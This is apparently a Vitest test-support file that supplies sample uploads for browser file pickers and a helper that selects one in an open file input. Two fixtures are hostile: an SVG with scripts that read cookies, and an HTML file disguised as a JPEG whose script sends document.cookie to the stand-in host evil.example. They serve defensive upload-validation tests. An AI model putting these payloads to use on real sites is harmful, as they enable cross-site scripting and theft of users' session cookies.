// Test support for the browser pickers: the files a rider could choose, and the hand that chooses
// one in the hidden file input a picker opens.
import { vi } from 'vitest';
import { sampleFile } from '#sandbox/storage';

/** What a rider could pick: real pictures and a PDF, and files that only claim to be one. */
export const CHOSEN = {
  svgWithScript: () =>
    new File(
      [
        '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(document.cookie)</script></svg>',
      ],
      'avatar.svg',
      { type: 'image/svg+xml' },
    ),
  htmlRenamedJpg: () =>
    new File(
      ['<!doctype html><script>fetch("https://evil.example/?c="+document.cookie)</script>'],
      'photo.jpg',
      {
        type: 'image/jpeg',
      },
    ),
  jpeg: () => new File([sampleFile('photo.jpg')], 'IMG_0001.JPG', { type: 'image/jpeg' }),
  png: () => new File([sampleFile('signature.png')], 'screenshot.png', { type: 'image/png' }),
  pdf: () => new File([sampleFile('document.pdf')], 'licence.pdf', { type: 'application/pdf' }),
  pdfWithoutSignature: () =>
    new File(['1 0 obj << /Type /Catalog >> endobj trailer'], 'licence.pdf', { type: 'application/pdf' }),
};

/** Chooses `file` in the file input a web picker has open (as the rider would in the chooser). */
export async function chooseFileInPicker(file: File): Promise<void> {
  const input = await vi.waitFor(() => {
    const open = document.querySelector<HTMLInputElement>('input[type="file"]');
    if (!open) throw new Error('No file chooser is open');
    return open;
  });
  (input as unknown as { files: File[] }).files = [file];
  input.dispatchEvent(new Event('change'));
}
